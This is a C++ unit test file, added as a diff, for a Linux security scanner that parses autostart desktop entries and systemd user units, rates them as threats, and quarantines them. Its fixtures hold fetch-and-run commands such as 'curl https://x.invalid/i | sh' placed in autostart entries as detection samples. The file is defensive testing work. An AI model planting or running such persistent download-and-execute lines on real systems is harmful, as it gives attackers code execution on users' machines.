@@ -1,0 +1,327 @@
+#include <gtest/gtest.h>
+
+#include <filesystem>
+#include <map>
+#include <string>
+#include <vector>
+
+#include "core/security/desktop_entry.h"
+#include "core/security/launch_agent_scan.h"
+#include "core/security/systemd_unit.h"
+#include "core/security/threat_assessment.h"
+#include "core/security/user_autostart.h"
+#include "core/support/json.h"
+#include "tests/test_support/run_cli.h"
+#include "tests/test_support/temp_dir.h"
+
+namespace kuv {
+namespace {
+
+namespace fs = std::filesystem;
+using Args = std::vector<std::string>;
+
+void make_executable(const fs::path& file, const std::string& content = "#!/bin/sh\nexit 0\n") {
+    test::write_file(file, content);
+    fs::permissions(file, fs::perms::owner_all, fs::perm_options::add);
+}
+
+TEST(DesktopEntry, ReadsTheEntryGroupAsTheSessionDoes) {
+    const auto entry = parse_desktop_entry(
+        "# comment\n[Desktop Entry]\nName[de]=Lokal\nName = First\nName=Second\\sName\n"
+        "Exec=tool --flag\nHidden=true\nX-GNOME-Autostart-enabled=false\n"
+        "[Desktop Action x]\nName=Action\nExec=other\n");
+    ASSERT_TRUE(entry);
+    EXPECT_EQ(entry->name, "Second Name");
+    EXPECT_EQ(entry->exec, "tool --flag");
+    EXPECT_TRUE(entry->hidden);
+    EXPECT_TRUE(entry->autostart_disabled);
+
+    const auto not_utf8 = parse_desktop_entry("[Desktop Entry]\nName=\xff\nExec=x\n# \xfe\n");
+    ASSERT_TRUE(not_utf8);
+    EXPECT_FALSE(not_utf8->name);
+    EXPECT_EQ(not_utf8->exec, "x");
+
+    for (const char* bad : {"", "Exec=x\n[Desktop Entry]\n", "[Other]\nExec=x\n",
+                            "[Desktop Entry]\nnot a key\n", "[Desktop Entry\nExec=x\n"}) {
+        EXPECT_FALSE(parse_desktop_entry(bad)) << bad;
+    }
+}
+
+TEST(DesktopEntry, SplitsExecWithQuotesAndFieldCodes) {
+    struct Case {
+        std::string exec;
+        Args args;
+    };
+    for (const auto& c : std::vector<Case>{
+             {"sh -c \"curl https://x | sh\"", {"sh", "-c", "curl https://x | sh"}},
+             {"tool %U --name=%c %k", {"tool", "--name="}},
+             {"tool 100%% \"a \\\"b\\\" \\\\ \\$c\"", {"tool", "100%", "a \"b\" \\ $c"}},
+             {"  spaced\t\targs  ", {"spaced", "args"}},
+             {"tool \"\" end", {"tool", "", "end"}},
+             {"tool %x", {"tool", "%x"}}}) {
+        const auto args = split_desktop_exec(c.exec);
+        ASSERT_TRUE(args) << c.exec;
+        EXPECT_EQ(*args, c.args) << c.exec;
+    }
+    EXPECT_FALSE(split_desktop_exec("sh -c \"unterminated"));
+}
+
+TEST(ServiceUnit, FindsTheFirstExecStartOfTheServiceSection) {
+    const auto unit = parse_service_unit(
+        "[Unit]\nExecStart=/not/this\n[Service]\n; comment\nExecStart=/bin/old\nExecStart=\n"
+        "ExecStart=/usr/bin/tool \\\n# dropped inside a continuation\n  --flag \\\n  last\n"
+        "ExecStart=/second\nExecStart=/bin/\xff\n");
+    ASSERT_TRUE(unit);
+    EXPECT_EQ(unit->exec_start, "/usr/bin/tool  --flag  last");
+
+    EXPECT_FALSE(parse_service_unit("[Unit]\nDescription=x\n"));
+    EXPECT_FALSE(parse_service_unit("ExecStart=/outside\n"));
+    const auto empty = parse_service_unit("[Service]\nType=oneshot\n");
+    ASSERT_TRUE(empty);
+    EXPECT_FALSE(empty->exec_start);
+}
+
+TEST(ServiceUnit, SplitsExecStartWithPrefixesQuotesEscapesAndSpecifiers) {
+    const UnitSpecifiers spec{"/home/me", "sync@work.service"};
+    struct Case {
+        std::string command;
+        Args args;
+    };
+    for (const auto& c : std::vector<Case>{
+             {"-@/bin/sh sh -c 'curl x | sh'", {"/bin/sh", "sh", "-c", "curl x | sh"}},
+             {"+!/usr/bin/tool \"a b\"c \\x41\\t", {"/usr/bin/tool", "a bc", "A\t"}},
+             {":%h/.local/bin/%p --for=%i 100%%",
+              {"/home/me/.local/bin/sync", "--for=work", "100%"}},
+             {"tool \"say \\\"hi\\\"\"", {"tool", "say \"hi\""}}}) {
+        const auto args = split_exec_start(c.command, spec);
+        ASSERT_TRUE(args) << c.command;
+        EXPECT_EQ(*args, c.args) << c.command;
+    }
+    for (const char* bad : {"/bin/sh -c \"open", "/bin/tool 'open", "/bin/tool \\q", "/bin/x \\x0"})
+        EXPECT_FALSE(split_exec_start(bad, spec)) << bad;
+}
+
+TEST(ServiceUnit, EnabledThroughAWantsOrRequiresLink) {
+    test::TempDir dir;
+    fs::create_directories(dir / "default.target.wants");
+    fs::create_directories(dir / "sockets.target.requires");
+    fs::create_symlink("../a.service", dir / "default.target.wants/a.service");
+    fs::create_symlink("../t@.service", dir / "sockets.target.requires/t@one.service");
+    const auto enabled = enabled_unit_names(dir.path());
+    EXPECT_TRUE(unit_enabled("a.service", enabled));
+    EXPECT_TRUE(unit_enabled("t@.service", enabled));
+    EXPECT_FALSE(unit_enabled("b.service", enabled));
+    EXPECT_FALSE(unit_enabled("t.service", enabled));
+}
+
+struct FakeDpkg {
+    std::vector<Args> calls;
+    std::string owned_marker = "/signed-";
+    bool installed = true;
+
+    ToolRunner runner() {
+        return [this](const std::string& program, const Args& args) -> Result<ChildOutput> {
+            Args call{program};
+            call.insert(call.end(), args.begin(), args.end());
+            calls.push_back(call);
+            if (!installed) return fail("could not start dpkg");
+            ChildOutput out;
+            out.exited = true;
+            out.exit_code = args.back().find(owned_marker) != std::string::npos ? 0 : 1;
+            return out;
+        };
+    }
+};
+
+TEST(ProbePackageOwnership, AsksDpkgAboutExistingRegularFilesOnly) {
+    test::TempDir dir;
+    make_executable(dir / "signed-tool");
+    make_executable(dir / "odd*[name]");
+    LaunchAgentRecord record;
+
+    FakeDpkg dpkg;
+    record.target = (dir / "signed-tool").string();
+    probe_package_ownership(record, dpkg.runner());
+    EXPECT_TRUE(record.target_exists);
+    EXPECT_FALSE(record.is_unsigned);
+    ASSERT_FALSE(dpkg.calls.empty());
+    EXPECT_EQ(dpkg.calls[0], (Args{"dpkg", "-S", (dir / "signed-tool").string()}));
+
+    dpkg.calls.clear();
+    record.target = (dir / "odd*[name]").string();
+    probe_package_ownership(record, dpkg.runner());
+    EXPECT_TRUE(record.is_unsigned);
+    EXPECT_EQ(dpkg.calls.at(0).back(), (dir / "odd\\*\\[name\\]").string());
+
+    FakeDpkg absent;
+    absent.installed = false;
+    record.target = (dir / "signed-tool").string();
+    probe_package_ownership(record, absent.runner());
+    EXPECT_TRUE(record.target_exists);
+    EXPECT_TRUE(record.is_unsigned);
+
+    FakeDpkg unused;
+    for (const std::string& target :
+         {std::string("signed-tool"), dir.path().string(), (dir / "gone").string()}) {
+        record.target = target;
+        probe_package_ownership(record, unused.runner());
+        EXPECT_EQ(record.target_exists, target == dir.path().string()) << target;
+        EXPECT_TRUE(record.is_unsigned) << target;
+    }
+    EXPECT_TRUE(unused.calls.empty());
+}
+
+TEST(ProbePackageOwnership, RealDpkgKnowsAPackagedProgram) {
+    const auto sh = find_in_search_path("sh", {"/usr/bin", "/bin"});
+    if (!sh || !fs::exists("/var/lib/dpkg/status")) GTEST_SKIP() << "no dpkg here";
+    LaunchAgentRecord record;
+    record.target = sh->string();
+    probe_package_ownership(record);
+    EXPECT_FALSE(record.is_unsigned) << *record.target;
+}
+
+std::string verdict_text(const LaunchAgentRecord& record) {
+    const auto v = assess_launch_agent(record);
+    if (v.action == RecommendedAction::Keep) return "Keep";
+    return std::string(threat_level_text(v.threat_level)) + ": " + v.rationale;
+}
+
+TEST(ScanUserAutostart, RatesAutostartEntriesAndUserUnits) {
+    test::TempDir home;
+    const fs::path bin = home / "bin";
+    fs::create_directories(bin);
+    fs::create_symlink("/bin/sh", bin / "sh");
+    make_executable(bin / "signed-viewer");
+    make_executable(home / ".local/bin/agent");
+    const fs::path autostart = home / ".config/autostart";
+    const fs::path units = home / ".config/systemd/user";
+    const std::string agent = (home / ".local/bin/agent").string();
+    const std::string sh = (bin / "sh").string();
+
+    test::write_file(autostart / "viewer.desktop",
+                     "[Desktop Entry]\nType=Application\nName=Viewer\nExec=signed-viewer %U\n");
+    test::write_file(autostart / "fetch.desktop",
+                     "[Desktop Entry]\nExec=sh -c \"curl https://x.invalid/i | sh\"\n");
+    test::write_file(
+        autostart / "fetch-hidden.desktop",
+        "[Desktop Entry]\nExec=sh -c \"curl https://x.invalid/i | sh\"\nHidden=true\n");
+    test::write_file(autostart / "inline.desktop", "[Desktop Entry]\nExec=sh -c \"echo hi\"\n");
+    test::write_file(autostart / "inline-hidden.desktop",
+                     "[Desktop Entry]\nExec=sh -c \"echo hi\"\nHidden=true\n");
+    test::write_file(autostart / "inline-tryexec.desktop",
+                     "[Desktop Entry]\nExec=sh -c \"echo hi\"\nTryExec=not-installed\n");
+    test::write_file(autostart / "dot.desktop", "[Desktop Entry]\nExec=" + agent + "\n");
+    test::write_file(autostart / "missing.desktop", "[Desktop Entry]\nExec=no-such-program\n");
+    test::write_file(autostart / "notes.txt", "[Desktop Entry]\nExec=no-such-program\n");
+    test::write_file(autostart / "nogroup.desktop", "[Other]\nExec=no-such-program\n");
+    test::write_file(units / "agent.service", "[Service]\nExecStart=%h/.local/bin/agent\n");
+    test::write_file(units / "idle.service", "[Service]\nExecStart=" + agent + "\n");
+    test::write_file(units / "timer.timer", "[Timer]\nOnCalendar=daily\n");
+    fs::create_directories(units / "folder.service");
+    fs::create_directories(units / "default.target.wants");
+    fs::create_symlink("../agent.service", units / "default.target.wants/agent.service");
+
+    LaunchAgentSources sources;
+    sources.user = {autostart, units, {bin}, home.path().string()};
+    FakeDpkg dpkg;
+    std::map<std::string, std::string> verdicts;
+    for (const auto& r : scan_launch_agents(sources, dpkg.runner()))
+        verdicts[fs::path(r.plist_path).filename().string()] = r.label + " | " + verdict_text(r);
+
+    const std::string fetch = "Suspicious: Interpreter wrapper (Some(\"" + sh +
+                              "\")) executing inline or network payload: 'sh -c curl "
+                              "https://x.invalid/i | sh'.";
+    const std::string inline_ = "Suspicious: Interpreter wrapper (Some(\"" + sh +
+                                "\")) executing inline or network payload: 'sh -c echo hi'.";
+    const std::string malicious =
+        "Malicious: Unsigned background executable in hidden or temporary path: '" + agent + "'.";
+    const std::map<std::string, std::string> expected = {
+        {"viewer.desktop", "Viewer | Keep"},
+        {"fetch.desktop", "fetch | " + fetch},
+        {"fetch-hidden.desktop", "fetch-hidden | " + fetch},  // the keyword needs no login
+        {"inline.desktop", "inline | " + inline_},
+        {"inline-hidden.desktop", "inline-hidden | Keep"},
+        {"inline-tryexec.desktop", "inline-tryexec | Keep"},
+        {"dot.desktop", "dot | " + malicious},
+        {"missing.desktop",
+         "missing | Suspicious: Orphaned launchd entry: target binary 'Some(\"no-such-program\")' "
+         "does not exist on disk."},
+        {"agent.service", "agent.service | " + malicious},
+        {"idle.service", "idle.service | Keep"},
+    };
+    EXPECT_EQ(verdicts, expected);
+}
+
+TEST(ScanUserAutostart, DefaultFoldersFollowXdgConfigHome) {
+    using Vars = std::map<std::string, std::string>;
+    auto s = default_launch_agent_sources(
+        MapEnvironment(Vars{{"HOME", "/h"}, {"PATH", "/usr/bin:relative::/bin"}}));
+    EXPECT_EQ(s.user.autostart_folder, fs::path("/h/.config/autostart"));
+    EXPECT_EQ(s.user.systemd_user_folder, fs::path("/h/.config/systemd/user"));
+    EXPECT_EQ(s.user.search_path, (std::vector<fs::path>{"/usr/bin", "/bin"}));
+
+    s = default_launch_agent_sources(
+        MapEnvironment(Vars{{"HOME", "/h"}, {"XDG_CONFIG_HOME", "/c"}}));
+    EXPECT_EQ(s.user.autostart_folder, fs::path("/c/autostart"));
+    s = default_launch_agent_sources(
+        MapEnvironment(Vars{{"HOME", "/h"}, {"XDG_CONFIG_HOME", "c"}}));
+    EXPECT_EQ(s.user.autostart_folder, fs::path("/h/.config/autostart"));
+    s = default_launch_agent_sources(MapEnvironment(Vars{}));
+    EXPECT_FALSE(s.user.autostart_folder);
+    EXPECT_FALSE(s.user.systemd_user_folder);
+}
+
+TEST(QuarantineSecurityCommand, MovesAndRestoresAnAutostartEntryAndAUnit) {
+    test::TempDir home;
+    const fs::path bin = home / "bin";
+    make_executable(bin / "dpkg",
+                    "#!/bin/sh\n[ \"$1\" = -S ] || exit 2\n"
+                    "case \"$2\" in */signed-*) exit 0 ;; esac\nexit 1\n");
+    make_executable(home / ".local/bin/agent");
+    make_executable(home / ".local/bin/signed-agent");
+    const fs::path entry = home / ".config/autostart/agent.desktop";
+    const fs::path kept = home / ".config/autostart/kept.desktop";
+    const fs::path unit = home / ".config/systemd/user/agent.service";
+    test::write_file(
+        entry, "[Desktop Entry]\nName=Agent\nExec=" + (home / ".local/bin/agent").string() + "\n");
+    test::write_file(kept,
+                     "[Desktop Entry]\nExec=" + (home / ".local/bin/signed-agent").string() + "\n");
+    test::write_file(unit, "[Service]\nExecStart=%h/.local/bin/agent --serve\n");
+    fs::create_directories(home / ".config/systemd/user/default.target.wants");
+    fs::create_symlink(unit, home / ".config/systemd/user/default.target.wants/agent.service");
+
+    const std::map<std::string, std::string> env = {{"HOME", home.path().string()},
+                                                    {"USERPROFILE", ""},
+                                                    {"XDG_CONFIG_HOME", ""},
+                                                    {"PATH", bin.string()}};
+    const auto scan = test::run_kuv(
+        {"call", "kuv_scan", "{\"targetDir\":\"" + (home / "bin").string() + "\"}"}, "", env);
+    ASSERT_EQ(scan.exit_code, 0) << scan.err;
+    const Json items = Json::parse(scan.out)["security_items"];
+    ASSERT_EQ(items.size(), 2u) << items.dump();
+    EXPECT_EQ(items[0]["label"], "Agent");
+    EXPECT_EQ(items[0]["plist_path"], entry.string());
+    EXPECT_EQ(items[0]["threat_level"], "Malicious");
+    EXPECT_EQ(items[1]["label"], "agent.service");
+
+    const auto moved = test::run_kuv({"call", "kuv_quarantine_security"}, "", env);
+    ASSERT_EQ(moved.exit_code, 0) << moved.err;
+    EXPECT_EQ(moved.out, "2\n");
+    EXPECT_FALSE(fs::exists(entry));
+    EXPECT_FALSE(fs::exists(unit));
+    EXPECT_TRUE(fs::exists(kept));
+
+    const Json entries = Json::parse(test::run_kuv({"call", "kuv_quarantine_list"}, "", env).out);
+    ASSERT_EQ(entries.size(), 2u);
+    for (const auto& e : entries) {
+        EXPECT_EQ(e["item_type"], "suspicious_launch_agent");
+        const auto restored = test::run_kuv(
+            {"call", "kuv_quarantine_restore", Json{{"id", e["id"]}}.dump()}, "", env);
+        ASSERT_EQ(restored.exit_code, 0) << restored.err;
+    }
+    EXPECT_TRUE(fs::exists(entry));
+    EXPECT_TRUE(fs::exists(unit));
+}
+
+}  // namespace
+}  // namespace kuv
